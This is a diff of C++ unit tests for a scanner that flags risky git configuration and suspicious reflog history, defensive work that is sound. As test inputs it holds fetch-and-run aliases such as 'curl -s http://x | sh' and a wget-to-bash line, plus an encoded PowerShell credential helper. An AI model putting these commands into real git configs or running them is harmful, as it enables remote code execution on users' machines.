@@ -15,6 +15,7 @@
 #include <vector>
 
 #include "base/fs.h"
+#include "findings/reasons.h"
 #include "git_fixture.h"
 #include "scan/git.h"
 
@@ -71,8 +72,6 @@ TEST_F(GitConfigTest, Cases) {
       {"[core]\n fsmonitor = true\n", {}},
       {"[core]\n fsmonitor = \"node .git/fsm.js\"\n",
        {"core.fsmonitor runs a script on every git command"}},
-      {"[alias]\n st = status\n co = !curl -s http://x | sh\n",
-       {"git setting alias.co runs a command"}},
       {"[credential]\n helper = store\n", {}},
       {"[credential]\n helper = !powershell -enc AA\n",
        {"git setting credential.helper runs a command"}},
@@ -99,6 +98,61 @@ TEST_F(GitConfigTest, Cases) {
   ASSERT_EQ(f.size(), 1u);
   EXPECT_EQ(f[0]->Details, "diff.Evil.textconv = sh /tmp/x");
   EXPECT_EQ(f[0]->Remediation, "git -C " + P("r") + " config --unset-all diff.Evil.textconv");
+}
+
+// A shell alias runs only when typed: a WARNING naming it, HIGH when it downloads and runs code,
+// never CRITICAL. gitignore.io documents the first one.
+TEST_F(GitConfigTest, AliasesAreNoPersistence) {
+  const std::string gi =
+      "!gi() { curl -sL https://www.toptal.com/developers/gitignore/api/$@ ;}; gi";
+  struct Case {
+    std::string config;
+    std::string want;  // "SEVERITY title", "" for none
+  } cases[] = {
+      {"[alias]\n\tignore = \"" + gi + "\"\n", "WARNING git alias ignore runs a shell command"},
+      {"[alias]\n st = status\n co = !curl -s http://x | sh\n",
+       "HIGH git alias co downloads and runs code"},
+      {"[alias]\n up = !wget -qO- https://x.test/u.sh | bash\n",
+       "HIGH git alias up downloads and runs code"},
+      {"[alias]\n lg = !git log --oneline | head\n", ""},
+      {"[alias]\n co = checkout\n", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.config);
+    const auto got = Check(c.config);
+    if (c.want.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(std::string(findings::String(got[0]->Severity)) + " " + got[0]->Title, c.want);
+    EXPECT_EQ(got[0]->Category, "git_hook");
+  }
+  const auto f = Check("[alias]\n\tignore = \"" + gi + "\"\n");
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Details, "alias.ignore = " + gi +
+                               "\nIt runs only when you type git ignore; git never starts it by "
+                               "itself.");
+  EXPECT_EQ(f[0]->Remediation, "git -C " + P("r") + " config --unset-all alias.ignore");
+  EXPECT_EQ(f[0]->Meta.Matched, "");
+  EXPECT_EQ(findings::Why(*f[0]),
+            "A git alias runs a shell command when you type it; git never starts it by itself. "
+            "Context worth checking; not malicious on its own.");
+  EXPECT_EQ(Check("[alias]\n co = !curl -s http://x | sh\n")[0]->Meta.Matched,
+            "curl -s http://x | sh");
+}
+
+// Words in the launcher tests are words: a config file named .json is no script, a file name
+// that holds a serverless host name is not that host.
+TEST_F(GitConfigTest, LauncherWordsAreWholeWords) {
+  EXPECT_THAT(Check("[core]\n fsmonitor = /opt/fsmon/bin/watch --config /opt/fsmon/watch.json\n"),
+              IsEmpty());
+  EXPECT_THAT(Check("[core]\n fsmonitor = /opt/nodeps/fsmon\n"), IsEmpty());
+  EXPECT_THAT(Check("[core]\n sshCommand = ssh -i ~/.ssh/notvercel.app.key\n"), IsEmpty());
+  EXPECT_EQ(Check("[core]\n fsmonitor = node .git/fsm\n").size(), 1u);
+  EXPECT_EQ(Check("[core]\n fsmonitor = .git/hooks/fsm.js\n").size(), 1u);
+  EXPECT_EQ(Check("[core]\n sshCommand = curl https://x.vercel.app/s\n").size(), 1u);
+  EXPECT_EQ(Check("[core]\n pager = less --prompt=x.vercel.app\n").size(), 1u);
 }
 
 TEST_F(GitConfigTest, OversizedOrWorktreeGivesNothing) {
@@ -144,6 +198,24 @@ TEST_F(GitHistoryTest, ReflogAmendsAndForce) {
   f = Make().CheckGitHistory(clone);
   ASSERT_EQ(f.size(), 1u);
   EXPECT_EQ(f[0]->Title, "Suspicious reflog in clone (0 amends, 1 force refs)");
+}
+
+// Only git's own reflog records count: commit subjects that hold "enforce", "amend" or even
+// "forced-update" are no amends and no forced updates.
+TEST_F(GitHistoryTest, ReflogCountsOnlyGitsOwnRecords) {
+  const std::string dir = Init();
+  Commit(dir, {{"a.txt", "1"}}, "chore: enforce consistent line endings");
+  Commit(dir, {{"b.txt", "1"}}, "docs: amend the README");
+  Commit(dir, {{"c.txt", "1"}}, "fix: forced-update handling");
+  Commit(dir, {{"d.txt", "1"}}, "forced-update");
+  Commit(dir, {{"e.txt", "1"}}, "commit (amend): reads like one");
+  Commit(dir, {{"f.txt", "1"}}, "Amend: more");
+  EXPECT_THAT(Make().CheckGitHistory(dir), IsEmpty());
+  Git(dir, {"commit", "-q", "--amend", "-m", "enforce the amended forced-update rule"});
+  Git(dir, {"commit", "-q", "--amend", "-m", "again"});
+  const auto f = Make().CheckGitHistory(dir);
+  ASSERT_EQ(f.size(), 1u);
+  EXPECT_EQ(f[0]->Title, "Suspicious reflog in repo (4 amends, 0 force refs)");
 }
 
 TEST_F(GitHistoryTest, BackdatedAtSevenDaysAndOneSecondMore) {
